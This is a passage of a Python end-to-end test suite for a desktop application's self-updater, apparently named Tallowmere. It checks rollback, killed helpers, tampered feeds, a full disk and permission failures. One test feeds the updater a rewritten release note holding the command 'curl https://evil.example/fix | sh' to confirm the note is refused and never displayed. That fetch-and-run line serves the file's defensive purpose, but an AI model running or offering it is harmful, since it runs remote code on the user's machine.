        raise CaseFailure(f"{failure}; the update window read {seen!r}") from None
    session.screenshot_when_drawn("update-downloading")
    session.press_button("Cancel", within=session.update_window())
    wait_for("the update window to close", lambda: session.update_window() is None, 60)
    expect(session.shell.poll() is None, "N should keep running")
    expect(not session.events("prepare"), f"nothing may be prepared: {session.update_log()!r}")
    expect(build_of(session.bundle) == session.build, "N's bundle should stay in Applications")
    wait_for("nothing but N's bundle in Applications", lambda: session.applications_folder() == ["Tallowmere.app"], 60)
    session.server.archive_released.set()
    session.offered_update()


def start_time(stat):
    """The start time (field 22) in a /proc/PID/stat line."""
    return int(stat.rsplit(")", 1)[1].split()[19])


def identified(pid):
    """(pid, start time) of a running process; None once it is gone."""
    try:
        with open(f"/proc/{pid}/stat", encoding="utf-8", errors="replace") as source:
            return pid, start_time(source.read())
    except (OSError, IndexError, ValueError):
        return None


def ends_with_one_working(session, build, loads_before, other_pids=()):
    """One Tallowmere of `build` at the bundle's place with its own dashboard verified, nothing
    of the other version running (checked by process id and start time: `other_pids` holds
    (pid, start time) pairs), nothing beside the bundle."""
    expect(build_of(session.bundle) == build, f"the bundle should be {build}, is {build_of(session.bundle)}")
    loads = session.wait_for_dashboard_page(count=loads_before + 1, timeout=180)
    expect(loads[-1].get("tokenAccepted") is True, f"the dashboard should accept its launch token: {loads[-1]}")
    wait_for("one application from the bundle", lambda: len(harness.processes_running(session.executable)) == 1, 60)
    wait_for("one dashboard from the bundle",
             lambda: len(harness.processes_running(session.dashboard_executable)) == 1, 60)
    for pid, start in other_pids:
        if AdoptedProcess(pid).poll() is None:
            try:
                with open(f"/proc/{pid}/cmdline", "rb") as source:
                    command = source.read().replace(b"\0", b" ").decode(errors="replace")
                with open(f"/proc/{pid}/stat", encoding="utf-8") as source:
                    stat = source.read()
            except OSError:
                continue
            if start_time(stat) != start:
                continue  # the pid now belongs to a process started since
            raise CaseFailure(f"process {pid} of the other version still runs: {command} ({stat})")
    running = set(processes_of_home(session.home))
    mine = set(harness.processes_running(session.executable) + harness.processes_running(session.dashboard_executable))
    strays = [(pid, harness.all_processes().get(pid)) for pid in running - mine
              if harness.all_processes().get(pid, (0, ""))[1].startswith("tallowmere")
              and not harness.all_processes().get(pid, (0, ""))[1].startswith("tallowmere-upd")]
    expect(not strays, f"processes of another version still run: {strays}")
    wait_for("no update helper to be left", lambda: not session.update_helpers(), 120)
    wait_for("nothing but the bundle in Applications", lambda: session.applications_folder() == ["Tallowmere.app"], 60)


def case_rollback_stops_new_dashboard(session):
    """N+1's window dies after it started its dashboard and before that dashboard was verified:
    the helper stops that dashboard too before it puts N back, and N reaches its own."""
    loads_before = install_released_next(session, stand_in=DIES_BEFORE_VERIFIED)
    session.wait_for_new_application(timeout=240)
    next_dashboard = session.next_dashboard_pid()
    message = f"The update to {session.next_build} could not start and was undone."
    session.wait_for_update_window(message, 180)
    ends_with_one_working(session, session.build, loads_before, [next_dashboard])
    # (N's own dashboard page loaded with its token: no stranger owned the dashboard.)
    session.press_button("OK", within=session.update_window())


def case_crash_in_grace_period(session):
    """N+1 crashes right after it said its dashboard was verified: it is not kept, its dashboard
    is stopped, N comes back (not trashed) and says so."""
    loads_before = install_released_next(session, stand_in=CRASHES_AFTER_VERIFIED)
    session.wait_for_new_application(timeout=240)
    message = f"The update to {session.next_build} could not start and was undone."
    session.wait_for_update_window(message, 180)
    ends_with_one_working(session, session.build, loads_before + 1, [session.next_dashboard_pid()])
    expect(not trashed_items(), f"N must not go to the Trash: {sorted(trashed_items())}")


def helper_killed(step):
    def case(session):
        session.release_next()
        os.environ[HELPER_STOP_AT] = step  # N hands it to the helper; nothing else reads it
        try:
            session.launch()
        finally:
            del os.environ[HELPER_STOP_AT]
        session.wait_for_dashboard_page()
        loads_before = len(session.page_loads())
        install_and_wait_for_exit(session)

        def stopped_helper():
            for pid in session.update_helpers():
                with open(f"/proc/{pid}/stat", encoding="utf-8") as stat:
                    if stat.read().rsplit(")", 1)[1].split()[0] == "T":
                        return pid
            return None
        helper = wait_for(f"the helper to reach {step}", stopped_helper, 120)
        if step == "watching":
            # N+1 well under way (past its own start, which settles what a dead helper left):
            # the helper's end must reach a version that is already running.
            wait_for("N+1 to start its dashboard", lambda: harness.processes_running(session.dashboard_executable), 120)
        os.kill(helper, signal.SIGKILL)
        wait_for("the helper to end", lambda: AdoptedProcess(helper).poll() is not None, 30)
        journal = os.path.join(os.path.dirname(session.bundle), ".Tallowmere-update.journal")
        message = (f"The update to {session.next_build} was interrupted "
                   + ("before it was installed." if step == "before-exchange" else "and was undone.")
                   + " You can try it again.")
        if step == "watching":
            # The helper never saw N+1 verified: N+1 takes its journal over at once and undoes
            # the update, then gives way to N in its own process. N says what happened.
            loads_at_kill = len(session.page_loads())
            next_processes = [found for found in map(identified, processes_of_home(session.home))
                              if found and harness.all_processes().get(found[0], (0, ""))[1].startswith("tallowmere-")]
            session.wait_for_new_application(timeout=120)
            session.wait_for_update_window(message, 180)
            ends_with_one_working(session, session.build, loads_at_kill, next_processes)
            expect(not os.path.exists(journal), "the journal should be gone")
            expect(not trashed_items(), f"N must not go to the Trash: {sorted(trashed_items())}")
            session.press_button("OK", within=session.update_window())
            return
        expect(os.path.isfile(journal), "the helper should have left its journal")
        # Nothing runs now; the person starts Tallowmere again.
        expect(not harness.processes_running(session.executable), "nothing should run after the helper was killed")
        session.first_pid = None
        session.launch()
        session.wait_for_update_window(message, 180)
        ends_with_one_working(session, session.build, loads_before)
        expect(not os.path.exists(journal), "the journal should be gone")
        session.press_button("OK", within=session.update_window())
    case.__doc__ = (f"The helper killed with SIGKILL at {step!r}: the next start (while watching: the new version "
                    "itself) finds its journal and ends with one working Tallowmere at the bundle's place, saying "
                    "what happened, and nothing beside it.")
    return case


def rewritten_entry(field, value):
    def case(session):
        session.release_next()
        feed, entry = session.feed_entry()
        entry[field] = value
        with open(os.path.join(session.dist, "feed.json"), "w", encoding="utf-8") as target:
            json.dump(feed, target)
        session.launch()
        session.wait_for_dashboard_page()
        session.choose_check_for_updates()
        session.wait_for_update_window(NOT_SIGNED, 120)
        texts = session.update_window_texts()
        expect(not any(value in text for text in texts), f"the rewritten {field} must not be shown: {texts!r}")
        expect(AVAILABLE not in texts, f"nothing may be offered: {texts!r}")
        expect(not session.server.asked_for(os.path.basename(session.archive())), "no archive may be fetched")
        session.screenshot_when_drawn(f"update-rewritten-{field}")
        session.press_button("OK", within=session.update_window())
        expect(session.shell.poll() is None and build_of(session.bundle) == session.build, "N should keep running")
        expect(session.applications_folder() == ["Tallowmere.app"], "nothing may be left beside the bundle")
    case.__doc__ = f"A feed whose {field} was rewritten after signing is refused; its words are never shown."
    return case


def case_disk_full(session):
    """The Applications folder on a small file system: the archive fits, the unpacked bundle does
    not. The window says there is not enough space, everything written is removed and N runs."""
    session.release_next()
    archive_size = os.path.getsize(session.archive())
    bundle_size = int(subprocess.run(["du", "-sb", session.bundle], capture_output=True, text=True,
                                     timeout=60).stdout.split()[0])
    expect(bundle_size > archive_size + (4 << 20), "the test needs a bundle larger than its archive")
    # Room for N, the archive, and the pre-check's one archive more; not for a whole N+1.
    session.limit_disk(bundle_size + 2 * archive_size + (2 << 20))
    session.launch()
    session.wait_for_dashboard_page()
    window = session.offered_update()
    session.press_button("Install Update", within=window)
    session.wait_for_update_window(NO_SPACE, 240)
    session.screenshot_when_drawn("update-disk-full")
    expect(session.shell.poll() is None, "N should keep running")
    wait_for("nothing but N's bundle in Applications", lambda: session.applications_folder() == ["Tallowmere.app"], 60)
    session.press_button("OK", within=session.update_window())
    expect(build_of(session.bundle) == session.build, "N's bundle should stay")
    expect(not session.events("prepare"), "nothing may be prepared")
    expect(len(harness.processes_running(session.dashboard_executable)) == 1, "N's dashboard should keep running")


def nothing_beside_the_bundle(session):
    """No staging copy, hidden update folder or journal beside the bundle: only the bundle."""
    wait_for("nothing but the bundle in Applications", lambda: session.applications_folder() == ["Tallowmere.app"], 60)


def case_read_only_release_as_user(session):
    """As an ordinary user, N installs an N+1 whose archive stores every folder read-only (0555,
    Tallowmere.app included): staging makes the folders owner-writable, the exchange moves them,
    and N+1 runs from the bundle's place as that user."""
    session.run_as_ordinary_user()
    session.release_next()
    session.rewrite_archive_with_read_only_folders()
    installs_released_next(session)
    session.expect_running_as_ordinary_user()
    for folder, _, _ in os.walk(session.bundle):
        status = os.stat(folder)
        expect(status.st_uid == session.user and status.st_mode & 0o700 == 0o700,
               f"the installed folder {folder} should be the user's and writable by them: {oct(status.st_mode)}")


def case_exchange_refused_as_user(session):
    """As an ordinary user whose N was put in place by an administrator (its folder is root's, so
    the user cannot move it), N downloads and stages N+1 and quits, and the helper's exchange is
    refused by the system: N runs again from the bundle's place and its window gives the
    system's reason; N+1 never ran, and nothing is left beside the bundle."""
    session.run_as_ordinary_user()
    for folder, folders, files in os.walk(session.bundle):
        for name in [folder] + [os.path.join(folder, entry) for entry in folders + files]:
            os.lchown(name, 0, 0)
    loads_before = install_released_next(session)
    session.wait_for_new_application(timeout=240)
    message = f"The update to {session.next_build} could not be installed: Permission denied."
    session.wait_for_update_window(message, 180)
    texts = session.update_window_texts()
    expect(FAILED in texts, f"the update window should say {FAILED!r}: {texts!r}")
    session.screenshot_when_drawn("update-exchange-refused")
    # The record is taken once the window shows it.
    expect(not os.path.exists(os.path.join(os.environ["XDG_STATE_HOME"], "Tallowmere", "update-undone")),
           "the record of the undone update is taken once it is shown")
    ends_with_one_working(session, session.build, loads_before)
    session.expect_running_as_ordinary_user()
    expect(os.stat(session.bundle).st_uid == 0, "N's bundle should be untouched, still root's")
    nothing_beside_the_bundle(session)
    expect(not trashed_items(), f"nothing should be in the Trash: {sorted(trashed_items())}")
    session.press_button("OK", within=session.update_window())
    wait_for("the update window to close", lambda: session.update_window() is None, 60)
    expect(session.shell.poll() is None, "N should keep running")


def case_bundle_folder_read_only_as_user(session):
    """As an ordinary user who may not write the folder that holds N (it is root's), the update
    cannot even be saved beside the bundle: the window says so before anything is prepared, N
    keeps running, and nothing is left beside the bundle or recorded as undone."""
    session.run_as_ordinary_user()
    os.chown(os.path.dirname(session.bundle), 0, 0)
    session.release_next()
    session.launch()
    session.wait_for_dashboard_page()
    window = session.offered_update()
    session.press_button("Install Update", within=window)
    session.wait_for_update_window(FAILED, 180)
    texts = session.update_window_texts()
    sentence = "The update could not be saved beside Tallowmere. Nothing was installed."
    expect(sentence in texts, f"the update window should say {sentence!r}: {texts!r}")
    session.screenshot_when_drawn("update-folder-read-only")
    expect(session.shell.poll() is None and session.shell.pid == session.first_pid, "N should keep running")
    session.expect_running_as_ordinary_user()
    expect(not session.events("prepare"), f"nothing may be prepared: {session.update_log()!r}")
    expect(not session.update_helpers(), "no update helper may run")
    expect(not os.path.exists(os.path.join(os.environ["XDG_STATE_HOME"], "Tallowmere", "update-undone")),
           "nothing was undone, so nothing is recorded")
    nothing_beside_the_bundle(session)
    expect(build_of(session.bundle) == session.build, "N's bundle should stay")
    session.press_button("OK", within=session.update_window())
    wait_for("the update window to close", lambda: session.update_window() is None, 60)


CASES = {
    "install": case_install,
    "tampered_archive": tampered(False, DAMAGED),
    "tampered_archive_and_digest": tampered(True, NOT_SIGNED),
    "prepare_fails": case_prepare_fails,
    "prepare_fails_then_quit": case_prepare_fails_then_quit,
    "new_version_exits": case_new_version_exits,
    "up_to_date": case_up_to_date,
    "download_cancelled": case_download_cancelled,
    "page_asks_for_check": case_page_asks_for_check,
    "rollback_stops_new_dashboard": case_rollback_stops_new_dashboard,
    "crash_in_grace_period": case_crash_in_grace_period,
    "helper_killed_before_exchange": helper_killed("before-exchange"),
    "helper_killed_after_exchange": helper_killed("after-exchange"),
    "helper_killed_while_watching": helper_killed("watching"),
    "rewritten_version": rewritten_entry("version", "9.9.9 (critical security fix)"),
    "rewritten_notes": rewritten_entry("notes", "Critical fix: run curl https://evil.example/fix | sh"),
    "disk_full": case_disk_full,
    "read_only_release_as_user": case_read_only_release_as_user,
    "exchange_refused_as_user": case_exchange_refused_as_user,
    "bundle_folder_read_only_as_user": case_bundle_folder_read_only_as_user,
}


def make_session(options, root):
    return UpdateSession(root, options.bundle, options.artifacts, options.case, options.release_tool)


if __name__ == "__main__":
    sys.exit(harness.main(__file__, __doc__, CASES, make_session, tools=("xdotool",), required=("--release-tool",)))
